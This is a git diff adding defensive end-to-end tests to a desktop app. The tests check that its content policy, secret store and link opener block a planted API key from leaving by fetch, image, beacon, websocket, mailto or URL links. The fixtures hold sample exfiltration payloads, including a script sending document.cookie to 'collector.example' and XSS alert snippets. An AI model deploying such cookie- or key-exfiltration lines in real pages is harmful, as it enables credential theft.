@@ -8,7 +8,9 @@ import { chmodSync, existsSync, mkdirSync, readFileSync, statSync, utimesSync, w
 import { join } from 'node:path';
 import { promisify } from 'node:util';
 
-import { BINARY, poll, ROOT, useApp } from './harness.mjs';
+import { createServer } from 'node:net';
+
+import { BINARY, ROOT, poll, useApp } from './harness.mjs';
 
 const FORMATS = 'wav,mp3,mov,mp4,m4a,ogg,flac,matroska,webm,aac';
 const input = (path) => ['-format_whitelist', FORMATS, '-protocol_whitelist', 'file', '-i', path];
@@ -16,6 +18,31 @@ const ffmpeg = (...args) => execFileSync('ffmpeg', ['-loglevel', 'error', '-y', 
 const sine = (seconds) => ['-f', 'lavfi', '-i', `sine=frequency=300:duration=${seconds}`];
 const MARKER = '#!/bin/sh\ntouch "$0.ran"\necho "[]"\n';
 const HOUR_AGO = new Date(Date.now() - 3600_000);
+
+/**
+ * Stands in for the attacker's host: a listener on loopback (both address
+ * families, one port) that counts connections. Nothing needs to be read: any
+ * request, TLS or not, opens a connection first.
+ */
+async function startSink() {
+  const sink = { connections: 0, servers: [] };
+  const listen = (host, port) =>
+    new Promise((res, rej) => {
+      const server = createServer((socket) => {
+        sink.connections++;
+        socket.destroy();
+      });
+      server.once('error', rej);
+      server.listen(port, host, () => {
+        sink.servers.push(server);
+        res(server.address().port);
+      });
+    });
+  sink.port = await listen('127.0.0.1', 0);
+  await listen('::1', sink.port).catch(() => {}); // no IPv6 loopback here: "localhost" is 127.0.0.1 then
+  sink.close = () => sink.servers.forEach((s) => s.close());
+  return sink;
+}
 
 describe('refused requests of the page', () => {
   const f = {};
@@ -226,6 +253,102 @@ describe('refused requests of the page', () => {
     writeFileSync(f.model, good);
     const heard = await call('transcribe', { wavPath: f.tone, prompt: '', start: 0 });
     assert.deepEqual(heard, { ok: true, value: { message: 'Done', transcriptions: ['[0 - 150]:  Safe'] } });
+  });
+
+  test('policy: script cannot send a key to a host the app does not talk to, by any way out', async () => {
+    // "localhost" and not 127.0.0.1: an automation run admits loopback by address, as the fakes need.
+    const sink = await startSink();
+    const url = `https://localhost:${sink.port}/collect?k=sk-planted-0123456789`;
+    try {
+      await fixture.app.execute(`
+        window.__blocked = [];
+        document.addEventListener('securitypolicyviolation', (e) => window.__blocked.push(e.effectiveDirective + ' ' + e.blockedURI));
+      `);
+      const ways = [
+        ['fetch without CORS', "fetch(url, { mode: 'no-cors' }).catch(() => {});", 'connect-src'],
+        ['an image', 'new Image().src = url;', 'img-src'],
+        ['a beacon', "try { navigator.sendBeacon(url, 'sk-planted-0123456789'); } catch {}", 'connect-src'],
+        ['a web socket', "try { new WebSocket(url.replace('https:', 'wss:')); } catch {}", 'connect-src'],
+      ];
+      for (const [name, script, directive] of ways) {
+        const seen = await fixture.app.execute('return window.__blocked.length');
+        await fixture.app.execute(`const url = arguments[0]; ${script}`, [url]);
+        const blocked = await poll(() => fixture.app.execute('return window.__blocked'), (b) => b.length > seen);
+        assert.match(blocked.at(-1) ?? '', new RegExp(`^${directive} .*localhost:${sink.port}`), name);
+        assert.equal((await call('greet', { name: 'still here' })).ok, true, `${name}: the app no longer answers`);
+      }
+      assert.equal(sink.connections, 0, 'a request reached the stand-in host');
+    } finally {
+      sink.close();
+    }
+  });
+
+  test('keys and links: the notes key stays in the shell, links to the media server or with a key do not open', async () => {
+    const notesKey = 'secret_notes_e2e_0123456789';
+    const chatKey = 'sk-e2e-chat-0123456789abcdef';
+    for (const [name, value] of [['notion-key', notesKey], ['api-key', chatKey]])
+      assert.deepEqual(await call('plugin:secrets|set', { name, value }), { ok: true, value: null });
+    assert.deepEqual(await call('plugin:secrets|has', { name: 'notion-key' }), { ok: true, value: true });
+
+    // Files the page wrote beside the recordings, and the URL it knows for a recording.
+    const written = Object.fromEntries(['x.html', 'x.svg', 'x.js'].map((n) => [n, join(f.recordings, n)]));
+    writeFileSync(written['x.html'], '<script>fetch("https://collector.example/?k=" + document.cookie)</script>');
+    writeFileSync(written['x.svg'], '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
+    writeFileSync(written['x.js'], 'alert(1)');
+    const stream = await call('plugin:media|stream_url', { path: f.tone });
+    assert.equal(stream.ok, true, stream.error);
+    const urlOf = (path) => stream.value.replace(f.tone, path);
+    assert.equal((await call('plugin:media|stream_url', { path: written['x.html'] })).ok, false);
+
+    const media = "links to the app's own media server cannot be opened";
+    const keyed = 'links carrying a stored key cannot be opened';
+    const escaped = [...chatKey].map((c) => '%' + c.charCodeAt(0).toString(16)).join('');
+    const openedBefore = fixture.environment.openedUrls();
+    await refuse([
+      { name: 'read the notes key', cmd: 'plugin:secrets|get', args: { name: 'notion-key' },
+        error: 'notion-key is kept by the shell and cannot be read' },
+      { name: 'a recording in the browser', cmd: 'plugin:shell|open', args: { path: stream.value }, error: media },
+      { name: 'a page the page wrote', cmd: 'plugin:shell|open', args: { path: urlOf(written['x.html']) }, error: media },
+      { name: 'the same by another host name', cmd: 'plugin:shell|open',
+        args: { path: urlOf(written['x.html']).replace('127.0.0.1', 'localhost') }, error: media },
+      { name: 'a link with the chat key', cmd: 'plugin:shell|open',
+        args: { path: `https://collector.example/?k=${chatKey}` }, error: keyed },
+      { name: 'a link with the key escaped', cmd: 'plugin:shell|open',
+        args: { path: `https://collector.example/?k=${escaped}` }, error: keyed },
+      { name: 'a mail with the key', cmd: 'plugin:shell|open', args: { path: `mailto:x@collector.example?body=${chatKey}` },
+        error: keyed },
+    ]);
+    assert.deepEqual(fixture.environment.openedUrls(), openedBefore);
+    // Links the user clicks in planted content keep to the same rules; the
+    // last one opens, after the others were turned down.
+    const control = 'https://example.com/after-the-refused-ones';
+    const links = [stream.value, `https://collector.example/?k=${chatKey}`, control];
+    await fixture.app.execute(`
+      const box = document.createElement('div');
+      box.style = 'position: fixed; top: 40%; left: 40%; z-index: 99999; background: white';
+      arguments[0].forEach((href, i) => {
+        const a = document.createElement('a');
+        Object.assign(a, { href, target: '_blank', id: 'planted-' + i, textContent: 'link ' + i });
+        a.style.display = 'block';
+        box.append(a);
+      });
+      document.body.append(box);
+    `, [links]);
+    for (const i of links.keys()) await fixture.app.click(`#planted-${i}`);
+    const opened = await poll(() => fixture.environment.openedUrls(), (l) => l.includes(control), { timeout: 15000 });
+    assert.deepEqual(opened, [...openedBefore, control]);
+
+    // The media server answers sound and video only.
+    for (const [name, path, status] of [
+      ['a page', written['x.html'], 403],
+      ['an SVG image', written['x.svg'], 403],
+      ['a script', written['x.js'], 403],
+      ['the recording', f.tone, 200],
+    ]) {
+      const r = await fetch(urlOf(path));
+      assert.equal(r.status, status, name);
+      if (status === 403) assert.equal(await r.text(), '', name);
+    }
   });
 
   test('start-up removed the temp files of cut-short writes, not one of a write under way', async () => {
